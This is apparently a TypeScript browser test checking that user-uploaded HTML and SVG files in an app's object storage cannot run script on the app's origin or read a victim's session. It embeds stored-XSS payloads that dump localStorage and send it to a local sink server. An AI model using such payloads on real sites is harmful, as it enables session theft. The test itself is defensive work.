// A page a user stores in the object storage never runs where the session
// lives: the storage is its own origin, and hands out a stored page only as a
// download. A stored SVG is a picture: it draws in the app, and its script
// does not run even when the SVG is opened on the storage's origin.
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { create, fromBinary, toBinary } from "@bufbuild/protobuf";
import { md5 } from "@noble/hashes/legacy.js";
import type { Browser } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { signInSeedUser } from "../server/seed-session.js";
import { TokenOssRespSchema } from "../src/baselib/proto/nopkg/apply_token_pb.js";
import { SignSchema } from "../src/baselib/proto/pbgo/token_pb.js";
import { signature, stringToSign } from "../src/platform/oss-standin.js";
import { launchBrowser } from "./browser.js";
import { skipStartupPrompts, storeSeedSession } from "./seed-session.js";
import { baseUrl, storageUrl } from "./stand-in.js";

const BUCKET = "pelora-upload";
let browser: Browser;
/** Where a stored page would send what it read: every request it gets. */
let sink: Server;
const leaks: string[] = [];

beforeAll(async () => {
  browser = await launchBrowser();
  sink = createServer((req, res) => {
    leaks.push(req.url ?? "");
    res.writeHead(204, { "access-control-allow-origin": "*" }).end();
  });
  await new Promise<void>((ok) => sink.listen(0, "127.0.0.1", ok));
});
afterAll(async () => {
  await browser?.close();
  await new Promise<void>((ok) => sink.close(() => ok()));
});

/** Uploads `body` as user `uid` with the type it names, the way an attacker's own client could. */
async function uploadAs(uid: number, key: string, contentType: string, body: string): Promise<void> {
  const s = await signInSeedUser(baseUrl(), uid);
  const sign = Buffer.from(
    toBinary(SignSchema, create(SignSchema, { uid: BigInt(uid), token: s.token, time: BigInt(Date.now()) })),
  ).toString("base64");
  const answer = await fetch(new URL("/msapi/v2/apply/oss.token", baseUrl()), { headers: { sign } });
  const c = fromBinary(TokenOssRespSchema, new Uint8Array(await answer.arrayBuffer()));
  const bytes = new TextEncoder().encode(body);
  const contentMd5 = Buffer.from(md5(bytes)).toString("base64");
  const oss = new Map([
    ["x-oss-date", new Date().toUTCString()],
    ["x-oss-security-token", c.securityToken],
  ]);
  const sig = signature(c.accessKeySecret, stringToSign("PUT", contentMd5, contentType, oss, BUCKET, key));
  const put = await fetch(`${storageUrl()}${BUCKET}/${key}`, {
    method: "PUT",
    headers: {
      "content-type": contentType,
      "content-md5": contentMd5,
      authorization: `OSS ${c.accessKeyId}:${sig}`,
      ...Object.fromEntries(oss),
    },
    body: bytes,
  });
  expect(put.status).toBe(200);
}

describe("a page uploaded to the object storage", () => {
  it("neither renders on the app's origin nor reads the session of the user who opens it", async () => {
    const sinkUrl = `http://127.0.0.1:${(sink.address() as AddressInfo).port}/`;
    const key = "user/10002/photo/2026/12/page.html";
    await uploadAs(
      10002,
      key,
      "text/html",
      `<!doctype html><title>stored page</title><script>
        const stolen = JSON.stringify(Object.fromEntries(Object.entries(localStorage)));
        new Image().src = ${JSON.stringify(sinkUrl)} + "?" + encodeURIComponent(stolen);
        document.title = "ran";
      </script>`,
    );

    const context = await browser.newContext({ acceptDownloads: true });
    const page = await context.newPage();
    const victim = await storeSeedSession(page, baseUrl(), 10001);
    await skipStartupPrompts(page, 10001);
    await page.goto(baseUrl());
    await page.getByRole("navigation", { name: "底部导航" }).waitFor({ timeout: 15_000 });
    // The session is in the app origin's storage.
    expect(await page.evaluate(() => localStorage.getItem("secure:token"))).toContain(victim.token);

    // Its address on the storage: a download, never a page.
    const objectUrl = `${storageUrl()}${BUCKET}/${key}`;
    const download = page.waitForEvent("download");
    await page.goto(objectUrl).catch(() => undefined);
    expect((await download).url()).toBe(objectUrl);
    expect(await page.title()).not.toBe("ran");

    // The same path on the app's origin is no file of the app: not the stored page.
    const onApp = await page.goto(new URL(`oss/${BUCKET}/${key}`, baseUrl()).href);
    expect(onApp?.status()).toBe(404);
    expect(await onApp?.text()).not.toContain("<script");
    expect(await page.title()).not.toBe("ran");

    // Whatever ran on the storage's origin would reach no stored session: its
    // answers are sandboxed into an origin of their own, with no storage at all
    // (a page of the same browser without the test's session set-up, which runs on every origin).
    const storagePage = await context.newPage();
    await storagePage.goto(`${storageUrl()}${BUCKET}/no-such-object`);
    expect(new URL(storagePage.url()).origin).not.toBe(new URL(baseUrl()).origin);
    const read = await storagePage.evaluate(() => {
      try {
        return Object.keys(localStorage);
      } catch (e) {
        return e instanceof Error ? e.name : String(e);
      }
    });
    expect(read).toBe("SecurityError");

    // A picture the client uploads still shows on the app's page.
    await uploadAs(10002, "user/10002/photo/2026/12/p.png", "image/png", "not really a png");
    const shown = await page.evaluate(async (url) => {
      const r = await fetch(url);
      return r.headers.get("content-type");
    }, `${storageUrl()}${BUCKET}/user/10002/photo/2026/12/p.png`);
    expect(shown).toBe("image/png");
    expect(leaks).toEqual([]);
    await context.close();
  });

  it("an SVG with script draws as a picture in the app and runs nothing opened on its own", async () => {
    const sinkUrl = `http://127.0.0.1:${(sink.address() as AddressInfo).port}/`;
    const key = "user/10002/photo/2026/12/badge.svg";
    await uploadAs(
      10002,
      key,
      "image/svg+xml",
      `<svg xmlns="http://www.w3.org/2000/svg" width="40" height="30"><rect width="40" height="30" fill="red"/><script>
        new Image().src = ${JSON.stringify(sinkUrl)} + "?svg";
        document.documentElement.setAttribute("data-ran", "yes");
      </script></svg>`,
    );
    const objectUrl = `${storageUrl()}${BUCKET}/${key}`;
    const context = await browser.newContext();
    const page = await context.newPage();
    await page.goto(objectUrl);
    expect(await page.evaluate(() => document.documentElement.getAttribute("data-ran"))).toBeNull();

    const app = await context.newPage();
    await app.goto(baseUrl());
    const size = await app.evaluate(async (url) => {
      const img = new Image();
      img.src = url;
      await img.decode();
      return [img.naturalWidth, img.naturalHeight];
    }, objectUrl);
    expect(size).toEqual([40, 30]);
    expect(leaks).toEqual([]);
    await context.close();
  });
});
